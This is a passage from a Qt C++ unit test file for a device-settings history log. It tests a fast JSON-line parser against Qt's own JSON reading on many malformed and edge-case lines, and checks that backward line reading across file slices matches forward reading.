    // between are D100 to D199. Compared with the first state alone, the page would look like a
    // change from 0 to 39999 that nobody made.
    const QString last = QString::number(kEntries - 1);
    bool stoppedMidway = false;
    {
        ConsoleHistory console(dir.path(), QStringLiteral("1.0"));
        // The page shows D7 as its last entry recorded it: no outside change.
        console.noticeDevice(QStringLiteral("Hall"), shownDevice(QStringLiteral("D7"), last));
        if (saved)
            QCOMPARE(saveD7(console, dir), std::nullopt);
        // Waits until the index holds something. A console closed before the first entry was read
        // would know no state of D7, and the test would pass for the wrong reason.
        QTRY_VERIFY_WITH_TIMEOUT(console.firstReadingEntries() > 0, 30000);
        // Looked at just before the console closes at the end of the block, and acted on after it,
        // so that the skip does not hide a console that cannot close.
        stoppedMidway = !console.firstReadingDone();
    }
    if (!stoppedMidway)
        QSKIP("the first reading was done before the console closed");
    HistoryReader reader(dir.path());
    const QList<HistoryReader::ReadEntry> all = reader.follow();
    QStringList kinds;
    // The first 40,000 entries are those of the prepared file. What comes after them was written
    // by the console itself.
    for (qsizetype at = kEntries; at < all.size(); ++at)
        kinds << HistoryEntry::kindName(all[at].entry.kind);
    // The operator's save is recorded all the same; no change is made up.
    QCOMPARE(kinds, saved ? QStringList{HistoryEntry::kindName(HistoryEntry::Kind::DeviceSave)} : QStringList{});
    QCOMPARE(problemTexts(reader), QStringList());
}

void TestHistory::fastParserReadsAsQt_data()
{
    QTest::addColumn<QByteArray>("line");
    HistoryEntry entry = deviceEntry(QStringLiteral("Pump"), QDateTime(QDate(2026, 12, 15), QTime(9, 30, 1, 250),
                                                                        Qt::OffsetFromUTC, 7200));
    entry.sequence = 7;
    entry.previousDigest = QString(64, u'c');
    entry.digestBefore = QString(64, u'a');
    entry.digestAfter = QString(64, u'b');
    entry.sectionsAdded = {QStringLiteral("PumpLimits1")};
    // Gathers what a parser can get wrong in a text: a leading blank, escaped quotes, a letter of
    // two UTF-8 bytes, a character beyond U+FFFF that takes two UTF-16 units, a tab and another
    // control character.
    entry.changes << KeyChange{QStringLiteral("PumpLimits1"), QStringLiteral("priority"), std::nullopt,
                               QStringLiteral(" \"3\" \u00e4\U0001F600\t\x1b")};
    entry.state.records = {{QStringLiteral("1"), QStringLiteral("8:00")}, {QStringLiteral("2"), QString()}};
    const QByteArray whole = entry.jsonLine();
    QTest::newRow("a console's entry") << whole;
    QTest::newRow("a console's entry, sealed") << HistoryEntry::sealed(whole);
    HistoryEntry utc = entry;
    utc.time = QDateTime(QDate(2026, 1, 1), QTime(0, 0), Qt::UTC);
    QTest::newRow("in UTC") << utc.jsonLine();
    // For the reading that looks at AlarmModes alone: the key in its usual spelling, the same in
    // small letters, and one that merely begins the same way. The first two must be kept and the
    // third left out.
    HistoryEntry counted = entry;
    counted.state.record = {QStringLiteral("5"), QStringLiteral("Pump"), QStringLiteral("Pressure"),
                            QStringLiteral("30"), QStringLiteral("1")};
    counted.changes << KeyChange{QStringLiteral("device1"), QStringLiteral("AlarmModes"), QStringLiteral("2"),
                                 QStringLiteral("1")}
                    << KeyChange{QStringLiteral("device1"), QStringLiteral("alarmmodes"), std::nullopt, QStringLiteral("1")}
                    << KeyChange{QStringLiteral("device1"), QStringLiteral("AlarmModesOld"), QStringLiteral("2"),
                                 std::nullopt};
    QTest::newRow("a count changed") << counted.jsonLine();
    HistoryEntry west = entry;
    // An offset of minus 9 hours 30 minutes. At 23:59:59.999 local time on 30 June it is already
    // 09:29:59.999 on 1 July in UTC, so sign, half hour and change of month are tried together.
    west.time = QDateTime(QDate(2026, 6, 30), QTime(23, 59, 59, 999), Qt::OffsetFromUTC, -(9 * 3600 + 30 * 60));
    QTest::newRow("west of UTC") << west.jsonLine();
    HistoryEntry targets = entry;
    targets.unit.clear();
    targets.deviceName.clear();
    targets.kind = HistoryEntry::Kind::AlarmTargetsSave;
    QTest::newRow("the alarm targets") << targets.jsonLine();
    // A gap has no file, unit, device or changes. The parser must leave those fields as empty as
    // Qt's reading does.
    HistoryEntry gap;
    gap.kind = HistoryEntry::Kind::Gap;
    gap.sequence = 1;
    gap.time = entry.time;
    gap.gap = QStringLiteral("2 entries missing");
    QTest::newRow("a gap") << gap.jsonLine();
    // Replaces the first place where the text stands and nothing after it. The text to replace has
    // to be written exactly as jsonLine prints it, so a change in how entries are printed needs
    // these rows changed with it.
    const auto edited = [&](const char *from, const char *to) {
        QByteArray line = whole;
        const qsizetype at = line.indexOf(from);
        return at < 0 ? QByteArray() : line.replace(at, qsizetype(qstrlen(from)), to);
    };
    QTest::newRow("escapes written otherwise") << edited("\"unit\":\"Hall\"", "\"unit\":\"H\\u0061ll\\ud83d\\ude00\"");
    // A member of unknown name with an object, a list and a null inside. The parser has to find
    // its end and go on, so that entries with further fields stay readable.
    QTest::newRow("a field this version does not know") << edited("{", "{\"later\":{\"x\":[1,2,{\"y\":null}]},");
    // The name unit stands twice, first with First and later with Hall. Which of them counts is
    // settled by Qt's reading; the fast parser has to choose the same.
    QTest::newRow("a name given twice") << edited("{", "{\"unit\":\"First\",");
    QTest::newRow("seq as a fraction") << edited("\"seq\":7", "\"seq\":7.5");
    QTest::newRow("seq as a whole float") << edited("\"seq\":7", "\"seq\":7.0");
    QTest::newRow("seq as text") << edited("\"seq\":7", "\"seq\":\"7\"");
    QTest::newRow("no seq") << edited("\"seq\":7,", "");
    QTest::newRow("an unknown kind") << edited("Save new settings", "Save old settings");
    QTest::newRow("a time of another shape") << edited("2026-12-15T09:30:01.250+02:00", "2026-12-15T09:30:01+02:00");
    QTest::newRow("a time that is none") << edited("2026-12-15T09:30:01.250+02:00", "2026-13-15T09:30:01.250+02:00");
    QTest::newRow("a field of another type") << edited("\"host\":\"desk1\"", "\"host\":[\"desk1\"]");
    QTest::newRow("changes no list") << edited("\"changes\":[", "\"changes\":{\"x\":[") + "";
    QTest::newRow("a change no object") << edited("\"changes\":[", "\"changes\":[17,");
    QTest::newRow("a state of other types") << edited("\"state\":{", "\"state\":{\"records\":[7,[1,\"x\"]],");
    QTest::newRow("a state no object") << edited("\"state\":{", "\"state\":[{");
    QTest::newRow("a raw control character") << edited("desk1", "desk\x01");
    QTest::newRow("bytes that are no UTF-8") << edited("desk1", "desk\xff");
    QTest::newRow("cut short") << whole.left(whole.size() - 3);
    QTest::newRow("trailing text") << whole + " x";
    QTest::newRow("an array") << QByteArray("[1,2]");
    QTest::newRow("empty") << QByteArray();
}

// Three readings of one line are held against each other: the history reader, Qt's JSON by way of
// fromJsonLine, and the fast parser in each of its field selections. Qt's is the measure. For
// lines that are no entry, agreement on refusing them is all there is to check.
void TestHistory::fastParserReadsAsQt()
{
    QFETCH(QByteArray, line);
    // The reader takes the line for an entry, whole, where the fast parser does.
    QTemporaryDir dir;
    writeAll(dir.filePath(QStringLiteral("one.jsonl")), line + '\n');
    const QList<HistoryReader::ReadEntry> whole = HistoryReader(dir.path()).follow();
    EntryLineParser parser;
    const std::optional<HistoryEntry> fast = parser.parse(line, EntryLineParser::Fields::WithChanges);
    QCOMPARE(fast.has_value(), !whole.isEmpty());
    HistoryEntry orderedOnly;
    HistoryMerge::Heading headingOnly;
    // The reading for the merge takes fewer fields but has to accept and refuse the same lines.
    // Otherwise an entry would be there in one view and absent in another.
    QCOMPARE(parser.parseOrdering(line, orderedOnly, headingOnly), fast.has_value());
    if (!fast)
        return;
    const std::optional<HistoryEntry> qt = HistoryEntry::fromJsonLine(line);
    QVERIFY(qt);
    QCOMPARE(fast->kind, qt->kind);
    QCOMPARE(fast->sequence, qt->sequence);
    QCOMPARE(fast->previousDigest, qt->previousDigest);
    QCOMPARE(fast->time, qt->time);
    // QDateTime compares moments, so 09:30+02:00 equals 07:30 in UTC. The printed texts are
    // compared as well to show that the offset was kept.
    QCOMPARE(withOffset(fast->time).toString(Qt::ISODateWithMs), withOffset(qt->time).toString(Qt::ISODateWithMs));
    QCOMPARE(fast->operatorName, qt->operatorName);
    QCOMPARE(fast->host, qt->host);
    QCOMPARE(fast->programVersion, qt->programVersion);
    QCOMPARE(fast->gap, qt->gap);
    QCOMPARE(fast->seal, qt->seal);
    QCOMPARE(fast->file, qt->file);
    QCOMPARE(fast->unit, qt->unit);
    QCOMPARE(fast->deviceName, qt->deviceName);
    QCOMPARE(fast->digestBefore, qt->digestBefore);
    QCOMPARE(fast->digestAfter, qt->digestAfter);
    QCOMPARE(fast->changes, qt->changes);
    QCOMPARE(fast->sectionsAdded, qt->sectionsAdded);
    QCOMPARE(fast->sectionsRemoved, qt->sectionsRemoved);
    QCOMPARE(fast->summary(), qt->summary());
    // The state the index keeps, and each line's hash as the chain names it.
    const std::optional<HistoryEntry> shown = parser.parse(line, EntryLineParser::Fields::WithState);
    QVERIFY(shown);
    QCOMPARE(shown->state, qt->state);
    QCOMPARE(shown->time, qt->time);
    QCOMPARE(shown->deviceName, qt->deviceName);
    // The chain checks may compute digests with LineDigest while the writer names them with
    // lineDigest. If the two differed, every second line would seem not to follow the first.
    QCOMPARE(LineDigest().of(line), HistoryEntry::lineDigest(line));
    // Every field in one reading, as the reader's whole reading takes them.
    const std::optional<HistoryEntry> all = parser.parse(line, EntryLineParser::Fields::Whole);
    QVERIFY(all);
    QCOMPARE(all->jsonLine(), qt->jsonLine());
    QCOMPARE(all->state, qt->state);
    QCOMPARE(whole.first().entry.jsonLine(), qt->jsonLine());
    // What tells the rows that a save removed: the changes of AlarmModes alone.
    const std::optional<HistoryEntry> counts = parser.parse(line, EntryLineParser::Fields::CountChanges);
    QVERIFY(counts);
    // The expected list is picked from Qt's reading by comparing the whole key without letter
    // case, in the order of the entry.
    Changes countChanges;
    for (const KeyChange &change : qt->changes)
        if (change.key.compare(u"AlarmModes", Qt::CaseInsensitive) == 0)
            countChanges << change;
    QCOMPARE(counts->changes, countChanges);
    QCOMPARE(counts->state.section, qt->state.section);
    QCOMPARE(counts->state.record, qt->state.record);
    QCOMPARE(counts->operatorName, qt->operatorName);
    QCOMPARE(counts->host, qt->host);
    QCOMPARE(counts->time, qt->time);
    QCOMPARE(counts->previousDigest, qt->previousDigest);
    QCOMPARE(counts->sequence, qt->sequence);
    QCOMPARE(counts->deviceName, qt->deviceName);
    QCOMPARE(counts->file, qt->file);
    // What merging and filtering read: the same fields, the time as its moment.
    const std::optional<HistoryEntry> merging = parser.parse(line, EntryLineParser::Fields::Merging);
    QVERIFY(merging);
    QCOMPARE(merging->kind, qt->kind);
    // Only the moment is compared here, as this selection need not keep the offset.
    QCOMPARE(merging->time.toMSecsSinceEpoch(), qt->time.toMSecsSinceEpoch());
    QCOMPARE(merging->file, qt->file);
    QCOMPARE(merging->unit, qt->unit);
    QCOMPARE(merging->deviceName, qt->deviceName);
    QCOMPARE(merging->digestBefore, qt->digestBefore);
    QCOMPARE(merging->digestAfter, qt->digestAfter);
    // And what the merge orders it by, read from the line's bytes, as the
    // merge makes it from the entry.
    HistoryEntry ordered;
    HistoryMerge::Heading heading;
    QVERIFY(parser.parseOrdering(line, ordered, heading));
    // The heading made from the whole entry is the measure for the one read straight from the
    // bytes. If they differed, the order of entries would depend on which way they were read.
    const HistoryMerge::Heading expected = HistoryMerge().headingOf(*qt);
    QCOMPARE(heading.time, expected.time);
    QCOMPARE(heading.gap, expected.gap);
    QCOMPARE(heading.file, expected.file);
    QVERIFY(heading.before == expected.before);
    QVERIFY(heading.after == expected.after);
    QCOMPARE(ordered.kind, qt->kind);
    QCOMPARE(ordered.sequence, qt->sequence);
    QCOMPARE(ordered.time.toMSecsSinceEpoch(), qt->time.toMSecsSinceEpoch());
}

void TestHistory::backwardLinesMatchForward_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<qint64>("bound"); // the longest line either reading takes
    const qint64 whole = HistoryEntry::maxLineBytes;
    QTest::newRow("empty") << QByteArray() << whole;
    QTest::newRow("one line") << QByteArray("one\n") << whole;
    QTest::newRow("torn only") << QByteArray("torn") << whole;
    QTest::newRow("a torn tail") << QByteArray("a\nbb\n\nccc") << whole;
    QTest::newRow("empty lines") << QByteArray("\n\n\n") << whole;
    // 20,000 lines of 0 to 96 characters make 979,289 bytes, almost four slices of 256 KiB. The
    // ends of the slices fall within ordinary lines, and some of the lines are empty.
    QByteArray many;
    for (int n = 0; n < 20000; ++n)
        many += QByteArray(n % 97, char('a' + n % 26)) + '\n';
    QTest::newRow("many lines over several slices") << many << whole;
    const QByteArray overBound("x\n" + QByteArray(700000, 'y') + "\nz\n" + QByteArray(300000, 'w'));
    QTest::newRow("a line longer than a slice") << overBound << whole;
    // With a bound of 500,000 the 700,000 bytes of y are too long and the torn 300,000 of w are
    // not. Forwards the reading gives x and stops; backwards it passes the torn end, gives z and
    // stops at the same line.
    QTest::newRow("a line longer than the bound") << overBound << qint64(500000);
    // Lines of lengths around the slice that a reading backwards reads at a
    // time (256 KiB), as the first line, in the middle and torn at the end;
    // with a bound just above and just below them.
    constexpr qsizetype kSlice = qsizetype(256) << 10;
    // Six lengths, six places and two bounds make 72 rows. A line exactly as long as the bound is
    // still taken; with the bound one byte lower it is too long.
    for (const qsizetype length : {kSlice - 2, kSlice - 1, kSlice, kSlice + 1, 2 * kSlice - 1, 2 * kSlice + 3}) {
        const QByteArray line(length, 'L');
        const QList<std::pair<const char *, QByteArray>> files{
            {"first", line + "\nshort\n"},
            {"alone", line + '\n'},
            {"middle", "a\n" + line + "\nb\n"},
            {"before a torn tail", "a\n" + line + "\ntorn"},
            {"torn", "a\nb\n" + line},
            {"twice", line + '\n' + line + "\nc\n"},
        };
        for (const auto &[where, bytes] : files)
            for (const qint64 bound : {qint64(length), qint64(length - 1)})
                QTest::addRow("%lld bytes, %s, bound %lld", qint64(length), where, bound) << bytes << bound;
    }
    // Twelve slices long and under the bound, so a backward reading has to put the line together
    // from many slices. The count of bytes scanned shows whether it searches the earlier ones
    // again.
    QByteArray longLine = "a\n" + QByteArray(3 << 20, 'M') + "\nb\n";
    QTest::newRow("a line of 3 MiB") << longLine << whole;
}

void TestHistory::backwardLinesMatchForward()
{
    QFETCH(QByteArray, bytes);
    QFETCH(qint64, bound);
    QTemporaryDir dir;
    writeAll(dir.filePath(QStringLiteral("lines.jsonl")), bytes);
    const HistoryFolderView folder(dir.path());
    std::variant<HistoryFile, QString> opened = folder.open(QStringLiteral("lines.jsonl"));
    QVERIFY(std::holds_alternative<HistoryFile>(opened));
    // A reference into the variant above, which has to stay alive for as long as the two readings
    // use the file.
    const HistoryFile &file = std::get<HistoryFile>(opened);
    // Every line with its start, and the torn tail, as the bytes hold them.
    QList<QByteArray> all;
    QList<qint64> starts;
    // A plain split at line ends serves as the measure. An empty line counts as a line, and what
    // follows the last line end is left for the tail.
    for (qsizetype from = 0, end; (end = bytes.indexOf('\n', from)) >= 0; from = end + 1) {
        all << bytes.mid(from, end - from);
        starts << from;
    }
    // The bytes behind the last line end: all of them when there is no line, otherwise the size
    // less the start of the last line, its length and its line end. For a, bb, an empty line and a
    // torn ccc the starts are 0, 2 and 5, and 9 - (5 + 0 + 1) leaves 3.
    const qsizetype tail = bytes.size() - (starts.isEmpty() ? 0 : starts.last() + all.last().size() + 1);
    // Forwards, the lines up to the first one over the bound (a torn tail
    // over it counts); backwards, those after the last one over it.
    qsizetype firstOver = all.size();
    qsizetype lastOver = -1;
    for (qsizetype n = 0; n < all.size(); ++n) {
        // The first line over the bound limits the reading forwards, the last one the reading
        // backwards. With none over it, firstOver stays at the number of lines and lastOver at -1,
        // so both expected ranges cover everything.
        if (all[n].size() > bound) {
            firstOver = std::min(firstOver, n);
            lastOver = n;
        }
    }
    const bool tailOver = tail > bound;

    QList<QByteArray> forward;
    QList<qint64> forwardOffsets;
    HistoryLines lines(file, 0, bound);
    QByteArrayView line;
    HistoryLines::Next next;
    qint64 offset = 0;
    while ((next = lines.next(line)) == HistoryLines::Next::Line) {
        forward << line.toByteArray();
        // The offset noted is the one from before the call, the start of the line just read. After
        // it, offset gives the start of the next line.
        forwardOffsets << offset;
        offset = lines.offset();
    }
    QCOMPARE(forward, all.mid(0, firstOver));
    QCOMPARE(forwardOffsets, starts.mid(0, firstOver));
    // A line over the bound ends the reading before the tail is reached, and a tail over the bound
    // counts as too long and not as torn. Torn is left for a tail within the bound, End for a file
    // that ends with a line end or is empty.
    QCOMPARE(next, firstOver < all.size() || tailOver ? HistoryLines::Next::TooLong
                   : tail > 0                        ? HistoryLines::Next::Torn
                                                     : HistoryLines::Next::End);

    QList<QByteArray> backward;
    QList<qint64> backwardOffsets;
    HistoryLinesBackward reverse(file, bound);
    HistoryLinesBackward::Previous previous;
    while ((previous = reverse.previous(line, offset)) == HistoryLinesBackward::Previous::Line) {
        // Lines come from the end towards the start, so prepending puts them into file order for
        // the comparison.
        backward.prepend(line.toByteArray());
        backwardOffsets.prepend(offset);
    }
    // Going backwards the torn tail is met first. If it is over the bound, the reading stops there
    // and hands on no line at all, however short the lines before it are.
    if (tailOver) {
        QCOMPARE(previous, HistoryLinesBackward::Previous::TooLong);
        QVERIFY(backward.isEmpty());
    } else {
        QCOMPARE(backward, all.mid(lastOver + 1));
        QCOMPARE(backwardOffsets, starts.mid(lastOver + 1));
        QCOMPARE(previous, lastOver >= 0 ? HistoryLinesBackward::Previous::TooLong : HistoryLinesBackward::Previous::Start);
        QCOMPARE(reverse.tornTail(), tail > 0);
    }
    // Each byte looked at for a line end once, however long its line.
    QVERIFY(reverse.bytesScanned() <= bytes.size());
    // A reading that came to the start has looked at each byte exactly once. One stopped by a long
    // line has looked at fewer, so only the upper limit holds for it.
    if (previous == HistoryLinesBackward::Previous::Start)
        QCOMPARE(reverse.bytesScanned(), qint64(bytes.size()));

    // Taken up again before a line, as a reading that closed the file does.
    if (lastOver < 0 && !tailOver && all.size() >= 2) {
        const qsizetype middle = all.size() / 2;
        // Given the start of a line, the reading begins just before it and yields the lines ahead
        // of that one. The bytes up to there end with a line end, so no torn tail may be reported,
        // even if the file has one.
        HistoryLinesBackward again(file, bound, starts[middle]);
        QList<QByteArray> before;
        while (again.previous(line, offset) == HistoryLinesBackward::Previous::Line)
            before.prepend(line.toByteArray());
        QCOMPARE(before, all.mid(0, middle));
        QVERIFY(!again.tornTail());
    }
}

// Runs the slots under a QCoreApplication without a display. Its event loop is what the QTRY
// macros turn while they wait for a reading. The .moc file is included below because the class
// with Q_OBJECT is defined in this source file and not in a header.
QTEST_GUILESS_MAIN(TestHistory)
#include "tst_history.moc"
